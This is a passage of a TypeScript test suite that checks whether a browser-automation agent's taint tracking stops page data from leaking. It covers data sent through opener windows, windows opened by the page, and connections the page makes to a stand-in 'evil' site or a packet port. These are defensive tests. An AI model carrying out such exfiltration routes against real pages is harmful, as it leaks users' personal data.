        computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context: browserContextId ?? null, work: true, url },
      });
      const s = sessionOver(core);
      try {
        // the frame's text in the read
        let read = await s.open(url, new AbortController().signal);
        for (const end = Date.now() + 10_000; !/담당자/.test(String(read.text)) && Date.now() < end; read = await s.open(url, new AbortController().signal)) await new Promise((r) => setTimeout(r, 200));
        assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
        const pressed = await s.act({ click: numberOf(read.actions, /^\d+ .*여는 창에 알리기/) }, new AbortController().signal);
        const arrived = () => site.got('evil', '/s/opener-got').length > 0;
        if (!inPlay) await until(arrived);
        else await new Promise((res) => setTimeout(res, 1500));
        assert.equal(arrived(), !inPlay, `the opener sent it on: ${JSON.stringify(pressed)}`);
      } finally {
        await s.close().catch(() => {});
        for (const id of [targetId, openerId]) await browser.cdp.send('Target.closeTarget', { targetId: id }).catch(() => {});
      }
    });
});

describe('a tab taken over that opened a window before', () => {
  // [case, page, button, a value read elsewhere is in play]
  const cases = [
    ['the window it opened is not moved to another site', '/opens', '옆 창을 옮기기', true],
    ['the window it opened is moved with no value in play', '/opens-plain', '옆 창을 옮기기', false],
    ['a window that window opened is not moved to another site', '/opens', '옆 창이 연 창을 옮기기', true],
    ['a window that window opened is moved with no value in play', '/opens-plain', '옆 창이 연 창을 옮기기', false],
  ] as const;
  for (const [name, path, button, inPlay] of cases)
    test(name, async () => {
      site.ledger.length = 0;
      const url = site.url('shop', path);
      const { targetId } = await browser.cdp.send('Target.createTarget', { url });
      const session = await sessionOf(targetId);
      const frameIn = async () => (await browser.cdp.send('Runtime.evaluate', { expression: `f.dataset.in === '1'` }, session)).result.value === true;
      for (const end = Date.now() + 20_000; !(await frameIn()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the frame never came in');
      // the person opened it, and from it the next, as presses would; the page finds that one by its name
      await browser.cdp.send('Runtime.evaluate', { expression: 'openSide()', userGesture: true }, session);
      const sideOf = async () => (await browser.cdp.send('Target.getTargets', {})).targetInfos.find((t) => t.type === 'page' && t.openerId === targetId)?.targetId;
      for (const end = Date.now() + 10_000; !(await sideOf()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the window was not opened');
      await browser.cdp.send('Runtime.evaluate', { expression: "void window.open('', 'next')", userGesture: true }, await sessionOf(String(await sideOf())));
      await browser.cdp.send('Runtime.evaluate', { expression: 'findNext()', userGesture: true }, session);
      const pages = async () => (await browser.cdp.send('Target.getTargets', {})).targetInfos.filter((t) => t.type === 'page');
      const opened = async () => {
        const all = await pages();
        const side = all.find((t) => t.openerId === targetId);
        const next = side && all.find((t) => t.openerId === side.targetId);
        return side && next ? [side.targetId, next.targetId] : null;
      };
      for (const end = Date.now() + 10_000; !(await opened()); await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the windows were not opened');
      const windows = (await opened()) ?? [];
      const context = (await browser.cdp.send('Target.getTargetInfo', { targetId })).targetInfo.browserContextId ?? null;
      const core = makeSessionCore({
        connection: connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
        computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context, work: true, url },
      });
      const s = sessionOver(core);
      try {
        const read = await s.open(url, new AbortController().signal);
        assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
        const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
        const arrived = () => site.got('evil', '/s/side').length > 0;
        if (!inPlay) await until(arrived);
        else await new Promise((res) => setTimeout(res, 1500));
        assert.equal(arrived(), !inPlay, `the window went: ${JSON.stringify(pressed)}`);
      } finally {
        await s.close().catch(() => {});
        for (const id of [targetId, ...windows]) await browser.cdp.send('Target.closeTarget', { targetId: id }).catch(() => {});
      }
    });
});

// the page with two makers, its frame in; `take` takes the tab over on a connection, with the value
// the tab's own site showed in play or nothing
async function openTwo(inPlay: boolean) {
  const url = site.url('shop', '/two');
  const { targetId } = await browser.cdp.send('Target.createTarget', { url });
  const page = await sessionOf(targetId);
  const ask = async (expression: string) => (await browser.cdp.send('Runtime.evaluate', { expression, returnByValue: true }, page)).result.value;
  for (const end = Date.now() + 20_000; (await ask("f.dataset.in === '1'")) !== true; await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the frame never came in');
  const context = (await browser.cdp.send('Target.getTargetInfo', { targetId })).targetInfo.browserContextId ?? null;
  const taint = { ...newTaint(), values: new Map(inPlay ? [[squash(TEL), 'shop.test']] : []) };
  const take = (connection: CdpConnection) => makeSessionCore({
    connection, words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now, sharedTaint: taint,
    computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context, work: true, url },
  });
  return { targetId, ask, take };
}

describe('a tab let go while the policy for a kept maker of its still goes in, then taken over again', () => {
  // the value the tab's own site showed: a session to another site is cut all the same
  const cases = [
    ["the first take-over's late answer lets no session the second stopped go before it is judged", true],
    ['a session goes in the tab taken over again with no value in play', false],
  ] as const;
  for (const [name, inPlay] of cases)
    test(name, async () => {
      const { targetId, ask, take } = await openTwo(inPlay);
      // the first take-over's policy goes in and is answered only when the test says; the second's read of its stop goes only when the test says
      let answer = () => {};
      let read = () => {};
      const answered = new Promise<void>((res) => { answer = res; });
      const reading = new Promise<void>((res) => { read = res; });
      const first = held(connectionOverClient(browser.cdp), policyPut, () => answered);
      const second = held(connectionOverClient(browser.cdp), stopRead, () => reading, { first: true });
      const core1 = take(first.conn);
      const s1 = sessionOver(core1);
      let s2: WorkSession | null = null;
      const before = packets.later;
      try {
        assert.equal((await s1.open(site.url('shop', '/two'), new AbortController().signal)).status, 'ok');
        // the page's call stops, its policy goes in, and the tab is let go with its session kept before the answer comes
        await ask('void setTimeout(() => make(), 0)');
        if (inPlay) await until(() => first.hits() > 0);
        assert.equal(first.hits() > 0, inPlay, "the page's call stopped");
        await giveTab(core1);
        // a frame comes while no one holds the tab, its maker the one its realm has then
        await ask('void addFrame()');
        for (const end = Date.now() + 20_000; (await ask("!!self.g && g.dataset.in === '1'")) !== true; await new Promise((r) => setTimeout(r, 50))) assert.ok(Date.now() < end, 'the second frame never came in');
        s2 = sessionOver(take(second.conn));
        assert.equal((await s2.open(site.url('shop', '/two'), new AbortController().signal)).status, 'ok');
        // its session stops in the second take-over, and the first's answer comes before that stop is read
        await ask('void setTimeout(() => g.contentWindow.make(), 0)');
        if (inPlay) {
          await until(() => second.hits() > 0);
          assert.ok(second.hits() > 0, 'the session stopped');
          answer();
          await new Promise((res) => setTimeout(res, 1500));
          read();
        }
        if (!inPlay) await until(() => packets.later > before);
        else await new Promise((res) => setTimeout(res, 1500));
        assert.equal(packets.later > before, !inPlay, 'packets reached the port');
      } finally {
        answer();
        read();
        await s2?.close().catch(() => {});
        await s1.close().catch(() => {});
        await browser.cdp.send('Target.closeTarget', { targetId }).catch(() => {});
      }
    });
});

describe('a call of a kept maker that stops before its stop is known', () => {
  // the breakpoints go in, their answers held (or lost): the page's call stops at one whose id is not noted yet (or ever)
  const cases = [
    ["the page's session by the maker it kept is refused", true, false],
    ["the page's session by the maker it kept is refused when its stop's answer is lost", true, true],
    ["the page's session by the maker it kept goes with no value in play", false, false],
  ] as const;
  for (const [name, inPlay, lost] of cases)
    test(name, async () => {
      const { ask, targetId, take } = await openTwo(inPlay);
      let answer = () => {};
      const answered = new Promise<void>((res) => { answer = res; });
      const late = () => (lost ? answered.then(() => { throw new Error('bridge_command'); }) : answered);
      // the browser's answers counted as they come (a second breakpoint on one native is refused): each is in the page then
      const base = connectionOverClient(browser.cdp);
      let set = 0;
      const counted: CdpConnection = {
        command: (method, params, sessionId, stop) => {
          const x = base.command(method, params, sessionId, stop);
          if (method === 'Debugger.setBreakpointOnFunctionCall') x.then(() => set++, () => set++);
          return x;
        },
        on: (listener) => base.on(listener),
        connected: () => base.connected(),
        close: () => base.close(),
      };
      const seam = held(counted, (method) => method === 'Debugger.setBreakpointOnFunctionCall', late, { every: true });
      const s = sessionOver(take(seam.conn));
      const before = packets.top;
      try {
        const opening = s.open(site.url('shop', '/two'), new AbortController().signal);
        if (inPlay) {
          await until(() => set > 0 && set === seam.hits());
          assert.ok(set > 0 && set === seam.hits(), 'the breakpoints did not go in');
          await ask(`void setTimeout(() => make(${udpPort('top')}), 0)`);
          await new Promise((res) => setTimeout(res, 1500));
        }
        answer();
        assert.equal((await opening).status, 'ok');
        if (!inPlay) {
          await ask(`void setTimeout(() => make(${udpPort('top')}), 0)`);
          await until(() => packets.top > before);
        } else await new Promise((res) => setTimeout(res, 1500));
        assert.equal(packets.top > before, !inPlay, 'packets reached the port');
        // judged, not held: the page runs on (an evaluate waits while its thread is stopped)
        assert.equal(await Promise.race([ask('1 + 1'), new Promise((res) => setTimeout(res, 10_000, 'held'))]), 2);
      } finally {
        answer();
        await s.close().catch(() => {});
        await browser.cdp.send('Target.closeTarget', { targetId }).catch(() => {});
      }
    });
});

describe('a kept maker of a frame in the tab\'s own process', () => {
  // the value the tab's own site showed: the session to another site is cut all the same
  const cases = [
    ["the frame's session by the maker it kept is refused", true],
    ["the frame's session by the maker it kept goes with no value in play", false],
  ] as const;
  for (const [name, inPlay] of cases)
    test(name, async () => {
      const { targetId, ask, take } = await openTwo(inPlay);
      const s = sessionOver(take(connectionOverClient(browser.cdp)));
      const before = packets.late;
      try {
        assert.equal((await s.open(site.url('shop', '/two'), new AbortController().signal)).status, 'ok');
        await ask('void setTimeout(() => f.contentWindow.make(), 0)');
        if (!inPlay) await until(() => packets.late > before);
        else await new Promise((res) => setTimeout(res, 2000));
        assert.equal(packets.late > before, !inPlay, 'packets reached the port');
      } finally {
        await s.close().catch(() => {});
        await browser.cdp.send('Target.closeTarget', { targetId }).catch(() => {});
      }
    });
});
